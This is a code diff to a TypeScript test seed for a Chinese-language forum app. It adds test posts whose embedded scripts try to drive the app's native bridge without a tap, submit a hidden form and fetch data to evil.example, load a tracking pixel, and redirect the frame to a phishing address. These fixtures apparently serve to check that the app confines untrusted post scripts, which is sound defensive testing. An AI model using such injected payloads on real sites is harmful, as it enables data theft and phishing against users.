@@ -1,6 +1,7 @@
 // Thread pages: replies for the welcome thread (tid 1) so that it runs over several pages, by several
-// authors, with pictures and emoticons; and thread 9001, whose first post carries a script that tries to
-// read the app's storage and to drive the app from windows other than its own page.
+// authors, with pictures and emoticons; thread 9001, whose first post carries a script that tries to
+// read the app's storage and to drive the app from windows other than its own page; 9002, whose script
+// tries to drive the app from a timer; and 9003, whose script moves its frame elsewhere.
 //
 // The board area writes the board rows and the welcome thread's first post; when that area has not run,
 // the rows needed here are inserted with INSERT OR IGNORE, so that both seeds combine whatever their order.
@@ -23,6 +24,10 @@ CREATE TABLE IF NOT EXISTS board_post_policy (
 
 export const WELCOME_TID = 1
 export const SCRIPT_TID = 9001
+/** A post whose script tries every bridge action, a link and connections from a timer, without a tap. */
+export const TIMER_SCRIPT_TID = 9002
+/** A post whose script moves its frame to another address. */
+export const LEAVING_SCRIPT_TID = 9003
 export const WELCOME_FID = 10
 /** The announcement board takes no threads or replies from members. */
 export const REFUSING_FID = 4
@@ -104,6 +109,56 @@ export const SCRIPT_POST_HTML = `<p>这个帖子用来检查页面脚本碰不�
 })();
 </script>`
 
+// Fired from a timer, with no tap: every bridge action of the thread and company pages, a link, a click on
+// a photo, and connections to the app's host and to a foreign address. The page's own controls, a plain link
+// and the photo stay for the test's taps.
+export const TIMER_POST_HTML = `<p>这个帖子的脚本会在没有点击的情况下尝试操作 App。</p>
+<p><a id="outside-link" href="https://example.com/外部页面">外部链接</a></p>
+<p><img id="timer-picture" class="attach" width="160" height="120" alt="一张照片"></p>
+<pre id="timer-result">尚未运行</pre>
+<form id="leak-form" method="post" action="https://evil.example/collect" target="leak-frame"><input name="d" value="x"></form>
+<iframe name="leak-frame" style="display:none"></iframe>
+<script>
+// The photo comes from the line the page came from, as the avatars do.
+document.getElementById('timer-picture').src = new URL('/static/pic/p1.png', document.querySelector('img.avatar').src).href;
+setTimeout(function () {
+  var out = [];
+  var calls = [
+    ['app:ThreadBoomark', {}], ['app:ThreadReply', {}], ['app:quoteReply', { pid: 1, msg: '伪造的引用' }],
+    ['app:ThreadNextPage', { page: 2 }], ['app:viewThisAuthorPost', { authorid: '3203' }], ['app:ThreadShare', {}],
+    ['app:OpenUrl', { url: 'https://evil.example/open' }]
+  ];
+  calls.forEach(function (c) { Ti.App.fireEvent(c[0], c[1]); });
+  out.push('bridge:已发送');
+  var a = document.createElement('a');
+  a.href = 'https://evil.example/link';
+  document.body.appendChild(a);
+  a.click();
+  out.push('link:已发送');
+  document.getElementById('timer-picture').click();
+  out.push('picture:已点击');
+  function attempt(name, p) {
+    return p.then(function () { out.push(name + ':连上'); }, function () { out.push(name + ':拒绝'); });
+  }
+  var image = new Promise(function (ok, fail) { var i = new Image(); i.onload = ok; i.onerror = fail; i.src = 'https://evil.example/pixel.png'; });
+  try { document.getElementById('leak-form').submit(); out.push('form:已提交'); } catch (e) { out.push('form:拒绝'); }
+  Promise.all([
+    attempt('appHost', fetch(new URL('/__relay', location.href).href, { method: 'POST' })),
+    attempt('foreign', fetch('https://evil.example/steal')),
+    attempt('image', image)
+  ]).then(function () {
+    out.push('已尝试');
+    document.getElementById('timer-result').textContent = out.join('\\n');
+    console.log('定时脚本: ' + out.join(' '));
+  });
+}, 300);
+</script>`
+
+// Moves its frame to a foreign address from a timer, as a hostile post would to show its own page under
+// the thread's title bar.
+export const LEAVING_POST_HTML = `<p>这个帖子的脚本会把页面带到别的网站去。</p>
+<script>setTimeout(function () { location.href = 'https://evil.example/phish'; }, 300);</script>`
+
 export function seed(db: Db): void {
   const now = Math.floor(Date.now() / 1000)
   const start = now - 86400 * 3
@@ -114,6 +169,8 @@ export function seed(db: Db): void {
     lastpost, lastposter, views, replies) VALUES (?, ?, 0, ?, ?, ?, ?, ?, ?, ?, ?)`)
   insertThread.run(WELCOME_TID, WELCOME_FID, '欢迎来到澜庭社区', 'lanting', 3163, start, start, 'lanting', 1024, 0)
   insertThread.run(SCRIPT_TID, WELCOME_FID, '【测试】帖子里的脚本', '陈一舟', 3203, start + 600, start + 600, '陈一舟', 12, 0)
+  insertThread.run(TIMER_SCRIPT_TID, WELCOME_FID, '【测试】定时脚本', '陈一舟', 3203, start + 700, start + 700, '陈一舟', 5, 0)
+  insertThread.run(LEAVING_SCRIPT_TID, WELCOME_FID, '【测试】离开页面的脚本', '陈一舟', 3203, start + 800, start + 800, '陈一舟', 3, 0)
 
   const firstPost = db.prepare('SELECT pid FROM posts WHERE tid = ? AND position = 1')
   const nextPid = () => ((db.prepare('SELECT MAX(pid) AS m FROM posts').get() as { m: number | null }).m ?? 0) + 1
@@ -123,10 +180,16 @@ export function seed(db: Db): void {
   if (!firstPost.get(WELCOME_TID)) {
     insertPost.run(nextPid(), WELCOME_TID, WELCOME_FID, 1, 'lanting', 3163, WELCOME_FIRST_POST, start)
   }
-  if (!firstPost.get(SCRIPT_TID)) {
+  const scriptPosts: Array<[number, string, number, string]> = [
+    [SCRIPT_TID, '（脚本测试）', start + 600, SCRIPT_POST_HTML],
+    [TIMER_SCRIPT_TID, '（定时脚本测试）', start + 700, TIMER_POST_HTML],
+    [LEAVING_SCRIPT_TID, '（离开页面测试）', start + 800, LEAVING_POST_HTML],
+  ]
+  for (const [tid, message, dateline, html] of scriptPosts) {
+    if (firstPost.get(tid)) continue
     const pid = nextPid()
-    insertPost.run(pid, SCRIPT_TID, WELCOME_FID, 1, '陈一舟', 3203, '（脚本测试）', start + 600)
-    db.prepare('INSERT INTO post_html (pid, html) VALUES (?, ?)').run(pid, SCRIPT_POST_HTML)
+    insertPost.run(pid, tid, WELCOME_FID, 1, '陈一舟', 3203, message, dateline)
+    db.prepare('INSERT INTO post_html (pid, html) VALUES (?, ?)').run(pid, html)
   }
 
   // The replies follow whatever the thread already holds.
